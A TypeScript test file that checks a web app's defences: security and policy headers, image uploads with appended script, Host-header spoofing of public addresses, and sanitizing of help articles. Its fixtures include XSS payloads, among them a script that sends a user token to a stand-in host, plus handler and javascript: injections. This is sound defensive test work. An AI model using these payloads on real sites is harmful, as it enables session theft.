/*
 * Checks the response headers, the addresses the server gives out and the cleaning of help
 * articles. Tests start an app into the shared `t`, with or without a small built app on disk, and
 * afterEach closes it. Most send requests through `inject` and take the policy header apart with
 * `policy`, so that single directives can be compared; one calls `cspDirectives` directly. The
 * address tests send a foreign Host header and look for it in what comes back.
 */
import fs from 'node:fs'
import os from 'node:os'
import path from 'node:path'
import { afterEach, describe, expect, it } from 'vitest'
import { login, testApp, type TestApp } from '../testing'
import { cspDirectives, UPLOAD_CSP } from './http'

let t: TestApp
afterEach(async () => {
  await t?.close()
})

/** A test app that serves a built app's index page at /. */
async function appWithIndex(): Promise<TestApp> {
  // A folder per app, holding one file of each kind that the header rules tell apart: page, chunk,
  // style sheet, raster picture, SVG and service worker.
  const dist = fs.mkdtempSync(path.join(os.tmpdir(), 'jl-dist-'))
  fs.writeFileSync(path.join(dist, 'index.html'), '<!doctype html><html><head><script type="module" src="/assets/app.js"></script></head><body></body></html>')
  fs.mkdirSync(path.join(dist, 'assets'))
  fs.mkdirSync(path.join(dist, 'static'))
  fs.writeFileSync(path.join(dist, 'assets', 'app.js'), 'export {}')
  fs.writeFileSync(path.join(dist, 'assets', 'app.css'), 'body{}')
  fs.writeFileSync(path.join(dist, 'static', 'a.png'), PNG)
  // An SVG can carry script, so it stands for the pictures that must keep the document headers.
  fs.writeFileSync(path.join(dist, 'static', 'a.svg'), '<svg xmlns="http://www.w3.org/2000/svg"><script>1</script></svg>')
  fs.writeFileSync(path.join(dist, 'sw.js'), 'self.x = 1')
  const app = await testApp({ distDir: dist })
  // Replaces `close` so that afterEach also removes the folder; the app is closed first, while its
  // files still exist.
  return { ...app, close: async () => (await app.close(), fs.rmSync(dist, { recursive: true, force: true })) }
}

/**
 * Splits a policy into directive and values: "sandbox; default-src 'none'" gives sandbox → [] and
 * default-src → ["'none'"]. A missing header becomes the text "undefined", so looking up a
 * directive finds nothing and the expectation fails.
 */
function policy(header: string | string[] | number | undefined): Map<string, string[]> {
  return new Map(
    String(header)
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .filter((d) => d[0])
      .map(([name, ...values]) => [name, values]),
  )
}

const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 0x49, 0x48, 0x44, 0x52])

/**
 * The part claims to be `a.html` of type text/html whatever `data` holds, so a picture type in the
 * answer cannot have come from the sender's claim. `headers` is spread last, which lets a test set
 * its own Host.
 */
function upload(data: Buffer, token: string, headers: Record<string, string> = {}) {
  const boundary = 'jlboundary'
  const payload = Buffer.concat([
    Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="image"; filename="a.html"\r\nContent-Type: text/html\r\n\r\n`),
    data,
    Buffer.from(`\r\n--${boundary}--\r\n`),
  ])
  return t.app.inject({ method: 'POST', url: '/api/worker/image_upload', payload, headers: { 'content-type': `multipart/form-data; boundary=${boundary}`, token, ...headers } })
}

describe('security headers', () => {
  // A page, an API address with no such route and a page with a query: the status is left
  // unchecked, because the headers have to be there whatever the outcome.
  it.each(['/', '/api/worker/nothing_here', '/h5/pages/enroll?name=x'])('send a policy that fits the app on %s', async (url) => {
    t = await appWithIndex()
    const res = await t.app.inject({ method: 'GET', url })
    const csp = policy(res.headers['content-security-policy'])
    expect(csp.get('script-src')).toEqual(["'self'"])
    expect(csp.get('object-src')).toEqual(["'none'"])
    expect(csp.get('frame-ancestors')).toEqual(["'self'"])
    expect(csp.get('img-src')).toEqual(["'self'", 'data:', 'blob:'])
    expect(csp.get('worker-src')).toEqual(["'self'"])
    expect(csp.get('manifest-src')).toEqual(["'self'"])
    expect(csp.get('frame-src')).toEqual(["'self'"])
    // a plain-HTTP sandbox on a LAN must not be told to upgrade every request
    expect(csp.has('upgrade-insecure-requests')).toBe(false)
    expect(res.headers).toMatchObject({
      'x-content-type-options': 'nosniff',
      'referrer-policy': 'same-origin',
      'x-frame-options': 'SAMEORIGIN',
    })
  })

  // The flag says whether the policy and the frame header must be present. Chunks under /assets/,
  // CSS and PNG lose them in the onSend hook; the SVG and sw.js keep them.
  it.each([
    ['/assets/app.js', false],
    ['/assets/app.css', false],
    ['/static/a.png', false],
    ['/static/a.svg', true],
    ['/sw.js', true],
  ])('%s: document-only headers sent %s, never sniffed', async (url, documentHeaders) => {
    t = await appWithIndex()
    const res = await t.app.inject({ method: 'GET', url })
    expect(res.statusCode).toBe(200)
    expect(res.headers['x-content-type-options']).toBe('nosniff')
    expect(res.headers['referrer-policy']).toBe('same-origin')
    // Both headers are compared as a pair, so a file that loses just one of them fails too.
    expect([res.headers['content-security-policy'] !== undefined, res.headers['x-frame-options'] !== undefined]).toEqual([documentHeaders, documentHeaders])
  })

  it('lets in the other origins the app was built for, and nothing from a bad setting', () => {
    const csp = cspDirectives({
      appApiUrl: 'https://api.example.com/base/',
      appChatUrl: 'https://kefu.example.com/chat?id=1',
      appGeocodeUrl: 'https://geo.example.com/v1/reverse',
      appPlacesUrl: 'https://places.example.com/v1/search',
      appRouteUrl: 'https://route.example.com/matrix',
    })
    expect(csp['connect-src']).toEqual(["'self'", 'https://api.example.com', 'https://geo.example.com', 'https://places.example.com', 'https://route.example.com'])
    expect(csp['img-src']).toContain('https://api.example.com')
    expect(csp['frame-src']).toEqual(["'self'", 'https://kefu.example.com'])
    // Each setting fails in its own way: `javascript:` and `ftp:` parse but are not http or https,
    // while "not a url" and the empty text do not parse. The route address is left out, which
    // counts as empty.
    const bad = cspDirectives({ appApiUrl: 'javascript:alert(1)', appChatUrl: 'not a url', appGeocodeUrl: '', appPlacesUrl: 'ftp://x' })
    expect([bad['frame-src'], bad['connect-src']]).toEqual([["'self'"], ["'self'"]])
  })
})

describe('uploaded files', () => {
  it('serve a picture with HTML appended as a picture that can run nothing', async () => {
    t = await testApp()
    const token = await login(t.app, t.settings.demoReadyMobile)
    // The file begins as a PNG and goes on as a page with a script, which a browser might run if
    // it were served or sniffed as HTML.
    const res = await upload(Buffer.concat([PNG, Buffer.from('<html><script>alert(localStorage.user_token)</script></html>')]), token)
    // The upload answers with a full address; `inject` needs just its path.
    const url = new URL(res.json().data as string)
    const file = await t.app.inject({ method: 'GET', url: url.pathname })
    expect(file.statusCode).toBe(200)
    expect(file.headers['content-type']).toBe('image/png')
    expect(file.headers['x-content-type-options']).toBe('nosniff')
    expect(file.headers['content-security-policy']).toBe(UPLOAD_CSP)
    // An empty value list means a sandbox with no allowances, so scripts stay off and the document
    // gets an opaque origin.
    expect(policy(file.headers['content-security-policy']).get('sandbox')).toEqual([])
    expect(policy(file.headers['content-security-policy']).get('default-src')).toEqual(["'none'"])
  })
})

describe('public addresses', () => {
  // an address passes the host check (names are checked, see security.ts), so only this test stops it
  const EVIL = '10.6.6.6:666'

  // Collects an address from three separate routes, all asked with the foreign Host: the upload's
  // own address, the h5 domain of the config, and the notify address inside the payment text.
  async function addresses(token: string): Promise<string[]> {
    const uploaded = (await upload(PNG, token, { host: EVIL })).json().data as string
    const config = await t.app.inject({ method: 'POST', url: '/api/worker/work_benefit_config', headers: { host: EVIL } })
    const pay = await t.app.inject({
      method: 'POST',
      url: '/api/worker_order/deposit_submit',
      payload: 'money=500.00&pay_type=2',
      headers: { host: EVIL, token, 'content-type': 'application/x-www-form-urlencoded' },
    })
    // The payment data is itself form-encoded text. Without a `notify_url` the result is empty,
    // which matches none of the expected addresses.
    const notify = new URLSearchParams(pay.json().data as string).get('notify_url') ?? ''
    return [uploaded, (config.json().data as { h5_domain: string }).h5_domain, notify]
  }

  it('come from PUBLIC_URL, never from the Host header', async () => {
    t = await testApp({ publicUrl: 'https://jl.example.org' })
    const token = await login(t.app, t.settings.demoNewMobile)
    const [uploaded, h5, notify] = await addresses(token)
    // The name ends in .png although the part was sent as `a.html`.
    expect(uploaded).toMatch(/^https:\/\/jl\.example\.org\/uploads\/\w+\.png$/)
    expect(h5).toBe('https://jl.example.org/h5')
    expect(notify).toBe('https://jl.example.org/dev/pay/notify')
  })

  it('come from the listening address when PUBLIC_URL is not set', async () => {
    t = await testApp()
    // The app has to listen before the addresses are asked for, since `listeningBase` reads the
    // port from the open server. `inject` works on a listening app as well.
    const base = await t.app.listen({ port: 0, host: '127.0.0.1' })
    const token = await login(t.app, t.settings.demoNewMobile)
    const found = await addresses(token)
    // The slash closes the port number, so a base ending in :80 would not accept an address on
    // :8080.
    for (const a of found) expect(a.startsWith(`${base}/`)).toBe(true)
    expect(found.join()).not.toContain('10.6.6.6')
  })
})

describe('the sandbox help page', () => {
  it('sends an article with its scripts, handlers and script addresses taken out', async () => {
    t = await testApp()
    // The article goes straight into the table with its markup as it is, so the cleaning has to
    // happen on the way out to the page.
    const id = Number(
      t.app.ctx.db
        .prepare("INSERT INTO articles (kind, title, body, created_at) VALUES ('help', '如何接单', ?, 0)")
        .run(
          '<h3>第一步</h3><script>fetch("//x/?t="+localStorage.user_token)</script><img src="/uploads/a.png" onerror="alert(1)">' +
            '<a href="javascript:alert(1)">点这里</a><iframe src="//x"></iframe><p style="color:red" onclick="alert(1)">正文</p>',
        ).lastInsertRowid,
    )
    const res = await t.app.inject({ method: 'GET', url: `/h5/pages/content/index?id=${id}` })
    expect(res.statusCode).toBe(200)
    // The checks below start at the body, so script tags in the page's head do not count against
    // the article.
    const body = res.body.slice(res.body.indexOf('<body'))
    expect(body).toContain('<h3>第一步</h3>')
    expect(body).toContain('<img src="/uploads/a.png" />')
    // The style attribute goes along with the click handler, while the paragraph and its text
    // stay.
    expect(body).toContain('<p>正文</p>')
    expect(body).toContain('<a>点这里</a>')
    // `localStorage` appears only inside the script element, so its absence shows that the
    // script's text went too and was not left behind as plain words.
    for (const bad of ['<script', 'onerror', 'onclick', 'javascript:', '<iframe', 'localStorage']) expect(body).not.toContain(bad)
    expect(policy(res.headers['content-security-policy']).get('script-src')).toEqual(["'self'"])
  })
})
